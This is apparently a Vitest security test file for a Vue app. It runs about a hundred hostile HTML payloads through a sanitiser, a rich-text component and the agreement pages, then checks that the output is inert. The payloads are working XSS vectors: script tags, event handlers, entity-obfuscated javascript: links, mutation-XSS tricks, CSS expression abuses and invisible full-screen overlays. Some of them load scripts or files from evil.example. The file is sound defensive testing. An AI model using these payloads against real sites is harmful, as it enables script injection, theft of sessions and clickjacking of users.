// @vitest-environment jsdom
// Hostile HTML through every way backend or query HTML reaches the screen: the sanitiser, the rule-text
// preparation before it, the rich-text component, and the standalone agreement pages.
import { afterEach, describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from '@/components/rich-text.vue'
import { prepareRichText } from './richText'
import { sanitizeHtml } from './sanitize'
import { showAgreement } from '@/standalone/agreement-page'

const RUN = 'window.__pwned=true;alert(1)'
const LAYER = 'position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;opacity:0'

/** Markup that tries to run script, load an outside address, or survive the sanitiser by re-parsing. */
const HTML_PAYLOADS: [string, string][] = [
  ['script tag', `<p>a</p><script>${RUN}</script>`],
  ['script tag in upper case', `<SCRIPT>${RUN}</SCRIPT>`],
  ['script tag with odd spacing', `<script\n>${RUN}</script\t>`],
  ['script with an outside source', '<script src="https://evil.example/x.js"></script>'],
  ['script split by another', `<scr<script>ipt>${RUN}</scr</script>ipt>`],
  ['script inside a comment end', `<!--><script>${RUN}</script>-->`],
  ['img onerror', `<img src="x" onerror="${RUN}">`],
  ['img ONERROR in upper case, no quotes', `<IMG SRC=x ONERROR=${RUN}>`],
  ['img onerror after a slash', `<img/src=x/onerror=${RUN}>`],
  ['img onerror with a newline before "="', `<img src=x onerror\n=${RUN}>`],
  ['img onerror with a tab and back-ticks', `<img src=x\tonerror=\`${RUN}\`>`],
  ['body onload', `<body onload="${RUN}">x</body>`],
  ['svg onload', `<svg onload="${RUN}"><circle r="1"/></svg>`],
  ['svg onload after a slash', `<svg/onload=${RUN}>`],
  ['div onmouseover', `<div onmouseover="${RUN}" style="height:40px">hover</div>`],
  ['span onclick in mixed case', `<span OnClIcK="${RUN}">tap</span>`],
  ['details ontoggle', `<details open ontoggle="${RUN}">x</details>`],
  ['input onfocus autofocus', `<input autofocus onfocus="${RUN}">`],
  ['marquee onstart', `<marquee onstart="${RUN}">x</marquee>`],
  ['video source onerror', `<video><source onerror="${RUN}"></video>`],
  ['audio with an outside source', '<audio src="https://evil.example/a.mp3" autoplay></audio>'],
  ['javascript link', `<a href="javascript:${RUN}">x</a>`],
  ['javascript link in mixed case', `<a href="JaVaScRiPt:${RUN}">x</a>`],
  ['javascript link with a leading space', `<a href=" javascript:${RUN}">x</a>`],
  ['javascript link with an entity-encoded letter', `<a href="&#106;avascript:${RUN}">x</a>`],
  ['javascript link with padded decimal entities', `<a href="&#0000106&#0000097vascript:${RUN}">x</a>`],
  ['javascript link with hex entities', `<a href="&#x6A;&#x61;vascript:${RUN}">x</a>`],
  ['javascript link with an entity-encoded tab', `<a href="jav&#x09;ascript:${RUN}">x</a>`],
  ['javascript link with an entity-encoded newline', `<a href="jav&#x0A;ascript:${RUN}">x</a>`],
  ['javascript link with an entity-encoded colon', `<a href="javascript&colon;${RUN}">x</a>`],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['javascript picture', `<img src="javascript:${RUN}">`],
  ['data svg picture with script', `<img src="data:image/svg+xml,<svg onload='${RUN}'/>">`],
  ['svg link with xlink:href', `<svg><a xlink:href="javascript:${RUN}"><text y="20">x</text></a></svg>`],
  ['svg use of outside markup', '<svg><use href="https://evil.example/x.svg#a"/></svg>'],
  [
    'svg animate setting href',
    `<svg><a><animate attributeName="href" values="javascript:${RUN}"/><text>x</text></a></svg>`,
  ],
  ['svg image with an outside picture', '<svg><image href="https://evil.example/x.png"/></svg>'],
  ['math with a link', `<math><mi xlink:href="javascript:${RUN}">x</mi></math>`],
  ['math href', `<math href="javascript:${RUN}"><mi>x</mi></math>`],
  ['iframe', '<iframe src="https://evil.example"></iframe>'],
  ['iframe javascript', `<iframe src="javascript:${RUN}"></iframe>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>${RUN}</script>"></iframe>`],
  ['frameset', `<frameset onload="${RUN}"><frame src="https://evil.example"></frameset>`],
  ['object', `<object data="javascript:${RUN}"></object>`],
  [
    'object with an outside movie',
    '<object data="https://evil.example/x.swf" type="application/x-shockwave-flash"></object>',
  ],
  ['embed', `<embed src="javascript:${RUN}">`],
  ['embed outside', '<embed src="https://evil.example/x.swf">'],
  ['base href', '<base href="https://evil.example/"><a href="/x">x</a>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['meta refresh javascript', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['link prefetch', '<link rel="prefetch" href="https://evil.example/p">'],
  ['form action', `<form action="javascript:${RUN}"><button>go</button></form>`],
  ['button formaction', `<form><button formaction="javascript:${RUN}">go</button></form>`],
  ['input formaction', `<input type="submit" formaction="javascript:${RUN}" value="go">`],
  ['isindex action', `<isindex type="image" action="javascript:${RUN}">`],
  ['style tag with an outside import', '<style>@import "https://evil.example/x.css";</style><p>x</p>'],
  ['style tag with a script url', `<style>*{background:url("javascript:${RUN}")}</style><p>x</p>`],
  ['style expression', `<p style="width: expression(${RUN})">x</p>`],
  ['style expression with a comment inside', `<p style="width: expr/**/ession(${RUN})">x</p>`],
  ['style expression with a CSS escape', `<p style="width: e\\xpression(${RUN})">x</p>`],
  ['style expression with a hex escape', `<p style="width: \\65 xpression(${RUN})">x</p>`],
  ['style javascript url', `<p style="background:url(javascript:${RUN})">x</p>`],
  ['style javascript url with an escape', `<p style="background:url('java\\73 cript:${RUN}')">x</p>`],
  ['style javascript url with entities', `<p style="background:url(&#106;avascript:${RUN})">x</p>`],
  ['style vbscript url', '<p style="background:url(vbscript:msgbox(1))">x</p>'],
  ['style behavior', '<p style="behavior: url(https://evil.example/x.htc)">x</p>'],
  ['style -moz-binding', '<p style="-moz-binding: url(https://evil.example/x.xml#a)">x</p>'],
  ['style import in an attribute', '<p style="@import \'https://evil.example/x.css\'">x</p>'],
  ['table background', '<table background="https://evil.example/x.png"><tr><td>x</td></tr></table>'],
  ['img srcset', '<img src="/a.png" srcset="https://evil.example/x.png 2x">'],
  ['img lowsrc / dynsrc', '<img lowsrc="https://evil.example/a.png" dynsrc="https://evil.example/b.avi">'],
  ['link ping', '<a href="https://partner.example/" ping="https://evil.example/track">x</a>'],
  ['mutation via noscript', `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`],
  ['mutation via style in svg', `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`],
  [
    'mutation via math and mglyph',
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(1)&gt;">`,
  ],
  [
    'mutation via form and math',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  ],
  ['mutation via template', `<template><style></template><img src=x onerror=${RUN}></style></template>`],
  ['mutation via textarea', `<textarea><img title="</textarea><img src=x onerror=${RUN}>">`],
  ['mutation via title', `<title><img title="</title><img src=x onerror=${RUN}>"></title>`],
  ['mutation via a comment', `<!-- --!><img src=x onerror=${RUN}> -->`],
  ['mutation via a processing instruction', `<?xml ><img src=x onerror=${RUN}>?>`],
  ['mutation via CDATA', `<svg><![CDATA[><img src=x onerror=${RUN}>]]></svg>`],
  ['template with script', `<template><script>${RUN}</script></template>`],
  ['broken tag soup', `<img src="x\` \`<script>${RUN}</script>"\` \`>`],
  ['unclosed attribute', `<img src="x onerror=${RUN} alt="`],
  ['a tag that never closes', `<p title="a><img src=x onerror=${RUN}>`],
  ['custom element with a handler', `<x-el onclick="${RUN}">x</x-el>`],
  ['clobbering ids and names', '<img name="cookie"><form id="location"></form><a id="defaultView"></a>'],
  ['a picture the rule-text step completes', `<img src="/x" onerror="${RUN}">`],
  ['single-quoted src the rule-text step leaves', `<img src='/x' onerror='${RUN}'>`],
  [
    'a link made a full-screen invisible layer',
    `<a href="https://evil.example/login" style="${LAYER}">x</a>`,
  ],
  [
    'a layer with escaped property names',
    `<a href="https://evil.example/" style="posit\\69on:fixed;z-\\69ndex:9;inset:0">x</a>`,
  ],
  [
    'a layer hidden behind a comment',
    `<a href="https://evil.example/" style="color:red/*;*/position:fixed;top:0">x</a>`,
  ],
  [
    'a layer in upper case with !important',
    `<a href="https://evil.example/" style="POSITION:FIXED!important;TOP:0">x</a>`,
  ],
  [
    'a layer by a prefixed transform',
    `<a href="https://evil.example/" style="-webkit-transform:scale(99);opacity:0">x</a>`,
  ],
  [
    'a layer by a negative margin',
    `<a href="https://evil.example/" style="display:block;margin-top:-100vh;height:100vh">x</a>`,
  ],
  [
    "a layer borrowed from the app's own classes",
    '<a href="https://evil.example/" class="van-overlay">x</a>',
  ],
  ['a positioned block around a link', `<div style="${LAYER}"><a href="https://evil.example/">x</a></div>`],
  ['a lone high surrogate in the text', '<p>签到\ud800规则</p>'],
  ['a lone low surrogate in an attribute', '<p title="\udc00">x</p>'],
]

// Tags that show text, structure and pictures only; everything else is a way to run or load something.
const INERT_TAGS = new Set(
  (
    'a abbr b blockquote br caption center code col colgroup dd del div dl dt em figcaption figure font ' +
    'h1 h2 h3 h4 h5 h6 hr i img ins li mark ol p pre q s section small span strike strong sub sup table tbody ' +
    'td tfoot th thead tr u ul'
  ).split(' '),
)
const URL_ATTRS = new Set(['href', 'src'])
const LOADING_ATTRS = [
  'srcdoc',
  'formaction',
  'action',
  'data',
  'background',
  'poster',
  'srcset',
  'lowsrc',
  'dynsrc',
  'ping',
  'xlink:href',
  'http-equiv',
  'id',
  'name',
]

/** CSS as a browser reads it: comments gone, escapes resolved. */
function cssText(style: string): string {
  return style
    .replace(/\/\*[\s\S]*?\*\//g, '')
    .replace(/\\([0-9a-f]{1,6})\s?/gi, (_m, hex: string) => String.fromCodePoint(parseInt(hex, 16)))
    .replace(/\\(.)/g, '$1')
}

function assertInert(html: string, label: string): void {
  const box = document.createElement('div')
  box.innerHTML = html
  for (const el of Array.from(box.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase()
    expect(INERT_TAGS.has(tag), `${label}: <${tag}>`).toBe(true)
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      expect(name.startsWith('on'), `${label}: ${tag} ${name}`).toBe(false)
      expect(LOADING_ATTRS.includes(name), `${label}: ${tag} ${name}`).toBe(false)
      // eslint-disable-next-line no-control-regex
      const value = attr.value.replace(/[\u0000-\u0020\u00a0\u1680\u180e\u2000-\u2029\u205f\u3000]/g, '')
      if (URL_ATTRS.has(name)) {
        // a picture in data form cannot run script: an image never does
        const picture = tag === 'img' && name === 'src' && /^data:image\//i.test(value)
        expect(
          picture || /^(?:https?:|mailto:|tel:|[/#.?]|[^:]*$)/i.test(value),
          `${label}: ${name}=${value}`,
        ).toBe(true)
        expect(/^\/\//.test(value) && tag !== 'img', `${label}: ${name}=${value}`).toBe(false)
      }
      if (name === 'style') {
        const css = cssText(attr.value)
        expect(/expression|javascript|vbscript|behavior|binding|@import/i.test(css), `${label}: ${css}`).toBe(
          false,
        )
        for (const m of css.matchAll(/url\s*\(\s*['"]?\s*([^'")\s]*)/gi))
          expect(/^(?:https?:|[/.]|[^:]*$)/i.test(m[1]), `${label}: ${css}`).toBe(true)
      }
      // nothing in the text is lifted out of its place or over the page
      if (name === 'style')
        expect(
          /(?:^|;|\s)(?:-\w+-)?(?:position|z-index|inset|transform|opacity|top|left)\s*:/i.test(
            cssText(attr.value),
          ),
          `${label}: ${attr.value}`,
        ).toBe(false)
      if (name === 'class')
        expect(/(?:^|\s)(?:van|qv)-/i.test(attr.value), `${label}: class ${attr.value}`).toBe(false)
    }
  }
}

/** Sanitised, then written out and read again, as the page does: what survives a second parse must be inert too. */
function assertInertTwice(html: string, label: string): void {
  assertInert(html, label)
  const box = document.createElement('div')
  box.innerHTML = html
  assertInert(box.innerHTML, `${label} (re-parsed)`)
}

describe('sanitizeHtml over hostile markup', () => {
  it.each(HTML_PAYLOADS)('%s', (name, payload) => {
    const out = sanitizeHtml(payload)
    expect(out).not.toMatch(/<script|<iframe|<object|<embed|<svg|<math|<style|<base|<meta|<link|<form/i)
    assertInertTwice(out, name)
  })
})

describe('rule texts: prepared for the screen, then sanitised', () => {
  it.each(HTML_PAYLOADS)('%s', (name, payload) => {
    const out = sanitizeHtml(prepareRichText(payload, '/api'))
    assertInertTwice(out, name)
  })

  it('keeps the pictures it completes and fits', () => {
    const out = sanitizeHtml(prepareRichText('<p><img src="/setup/pic/a.svg" alt="a"></p>', '/api'))
    const box = document.createElement('div')
    box.innerHTML = out
    const img = box.querySelector('img')!
    expect(img.getAttribute('src')).toBe('/api/setup/pic/a.svg')
    expect(img.getAttribute('style')).toContain('max-width:100%')
  })
})

describe('the rich-text component', () => {
  it.each(HTML_PAYLOADS)('%s renders inert markup', (name, payload) => {
    const w = mount(RichText, { props: { html: payload } })
    assertInertTwice(w.find('.rich-text').element.innerHTML, name)
    w.unmount()
  })

  it('stays inert when the text changes after the first render', async () => {
    const w = mount(RichText, { props: { html: '<p>ok</p>' } })
    for (const [name, payload] of HTML_PAYLOADS) {
      await w.setProps({ html: payload })
      assertInert(w.find('.rich-text').element.innerHTML, name)
    }
    w.unmount()
  })

  it('a handler in the payload never runs, even when its element is hovered or tapped', async () => {
    const hits = vi.fn()
    ;(window as unknown as { __hit: () => void }).__hit = hits
    const w = mount(RichText, {
      props: {
        html: '<div onmouseover="__hit()" onclick="__hit()">a</div><a href="javascript:__hit()">b</a><img src="x" onerror="__hit()">',
      },
      attachTo: document.body,
    })
    for (const el of Array.from((w.element as HTMLElement).querySelectorAll('*'))) {
      el.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }))
      el.dispatchEvent(new MouseEvent('click', { bubbles: true }))
    }
    expect(hits).not.toHaveBeenCalled()
    w.unmount()
  })
})

/* ---------- the standalone agreement pages (static/user.html, PrivacyPolicy.html) ---------- */

/** Runs the standalone page's script against a reply with the given agreement HTML; gives the shown markup. */
async function standalone(content: string): Promise<string> {
  document.documentElement.setAttribute('data-agreement', '1')
  document.body.innerHTML = '<div id="agreement"></div>'
  const fetch = vi.fn(
    async () =>
      new Response(JSON.stringify({ code: 200, data: { content } }), {
        headers: { 'Content-Type': 'application/json' },
      }),
  )
  vi.stubGlobal('fetch', fetch)
  await showAgreement()
  expect(fetch).toHaveBeenCalled()
  return document.getElementById('agreement')!.innerHTML
}

describe('the standalone agreement pages', () => {
  afterEach(() => {
    vi.unstubAllGlobals()
    document.body.innerHTML = ''
  })

  it.each(HTML_PAYLOADS)('%s', async (name, payload) => {
    assertInertTwice(await standalone(payload), name)
  })

  it('still shows the agreement text and its pictures', async () => {
    const out = await standalone('<h2>用户协议</h2><p>第一条</p><img src="/setup/pic/a.svg">')
    expect(out).toContain('用户协议')
    expect(out).toContain('src="/api/setup/pic/a.svg"')
  })
})
